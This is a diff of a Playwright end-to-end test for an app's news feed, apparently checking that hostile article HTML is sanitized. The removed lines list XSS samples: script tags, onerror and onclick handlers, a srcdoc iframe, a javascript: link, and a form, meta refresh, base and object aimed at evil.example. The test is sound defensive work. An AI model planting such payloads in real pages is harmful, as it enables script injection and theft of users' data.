@@ -1,22 +1,16 @@
 import type { Page } from '@playwright/test'
 import { test, expect, seedStorage } from './fixtures'
 import { appErrors } from './todos-helpers'
+import { findHostileTraces, HOSTILE_CLASS, HOSTILE_MARKER, HOSTILE_ORIGIN, hostileHtml } from '../src/test/hostileContent'
 
 const shot = (name: string) => test.info().outputPath(`${name}.png`)
 
+// The shared hostile table, plus an embedded player and a link whose words are bold.
 const HOSTILE = [
   '<p>متن سالم <strong>پررنگ</strong></p>',
-  '<script>window.__pwned = "script"</script>',
-  '<img src="/nowhere.png" onerror="window.__pwned = \'onerror\'">',
-  '<iframe srcdoc="<script>parent.__pwned = \'srcdoc\'</script>"></iframe>',
+  ...hostileHtml,
   '<iframe src="https://player.example/v/1"></iframe>',
-  '<form action="https://evil.example/steal"><input name="q"><button>ارسال</button></form>',
-  '<a href="javascript:window.__pwned = \'link\'" data-testid="js-link">پیوند بد</a>',
   '<a href="/newspapers/item/9" data-testid="bold-link"><b>پررنگ</b> بخوانید</a>',
-  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
-  '<base href="https://evil.example/">',
-  '<object data="https://evil.example/x.swf"></object>',
-  '<div style="position:fixed;inset:0" onclick="window.__pwned = \'click\'">پوشش</div>',
 ].join('')
 
 async function scrollFeedToEnd(page: Page): Promise<void> {
@@ -28,9 +22,17 @@ test.describe('home news feed', () => {
     await seedStorage(page, { permission_popup_status: { notification: true, location: true }, sync_status: { extension: 'skipped' } })
   })
 
-  test('a hostile article runs nothing, and a bold word inside a link opens that link in the in-app browser', async ({ page, context, signedIn, consoleErrors }) => {
+  test('a hostile article runs nothing, and a bold word inside a link opens that link in the in-app browser', async ({ page, context, signedIn, consoleErrors, cspViolations }) => {
     void signedIn
+    // Chromium reports the handlers and the base address it parses while cleaning; nothing of it runs (checked below).
+    cspViolations.tolerate('script-src-attr')
+    cspViolations.tolerate('base-uri')
     await context.route('https://nevalo.ir/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>news site</p>' }))
+    const outside: string[] = []
+    await context.route(`${HOSTILE_ORIGIN}/**`, (route) => {
+      outside.push(`${route.request().resourceType()} ${route.request().url()}`)
+      return route.abort()
+    })
     await page.route('**/nevalo/v1/newspapers?page=1', (route) =>
       route.fulfill({
         contentType: 'application/json',
@@ -41,19 +43,25 @@ test.describe('home news feed', () => {
     await page.goto('/tabs/home')
     const content = page.getByTestId('news-content')
     await expect(content).toContainText('متن سالم')
+    await content.evaluate((body) => {
+      for (const element of body.querySelectorAll('*')) for (const type of ['mouseover', 'focus', 'toggle']) element.dispatchEvent(new Event(type))
+    })
     await page.waitForTimeout(300)
-    expect(await page.evaluate(() => (window as Window & { __pwned?: string }).__pwned)).toBeUndefined()
-    expect(await content.locator('script, form, input, meta, base, object, [onerror], [onclick], [srcdoc], [style]').count()).toBe(0)
-    expect(await content.locator('iframe').count()).toBe(1)
+    expect(await page.evaluate((marker) => (window as unknown as Record<string, unknown>)[marker] ?? null, HOSTILE_MARKER)).toBeNull()
+    // Pictures of any site belong to an article; nothing else of the hostile host may stay.
+    const traces = await content.evaluate(findHostileTraces, { marker: HOSTILE_MARKER, origin: HOSTILE_ORIGIN, className: HOSTILE_CLASS })
+    expect(traces.filter((trace) => !trace.startsWith(`<img src="${HOSTILE_ORIGIN}`))).toEqual([])
+    expect(outside.filter((request) => !request.startsWith('image '))).toEqual([])
+    await expect(content.locator('iframe')).toHaveCount(1)
     await expect(content.locator('iframe')).toHaveAttribute('sandbox', /allow-scripts/)
-    await expect(content.locator('a').first()).not.toHaveAttribute('href', /javascript/)
 
     const appUrl = page.url()
     const popup = page.waitForEvent('popup')
-    await content.locator('a b').click()
+    await content.getByText('پررنگ', { exact: true }).last().click()
     expect((await popup).url()).toBe('https://nevalo.ir/newspapers/item/9')
     expect(page.url()).toBe(appUrl)
-    expect(appErrors(consoleErrors).filter((text) => !/Content Security Policy|frame/i.test(text))).toEqual([])
+    // The test's own start-up script also runs in the embedded frame, where the sandbox keeps storage away.
+    expect(appErrors(consoleErrors).filter((text) => !text.includes("'sessionStorage'"))).toEqual([])
   })
 
   test('pages on until a page brings nothing new, without the sign-in header; the header turns to the news', async ({ page, signedIn }) => {
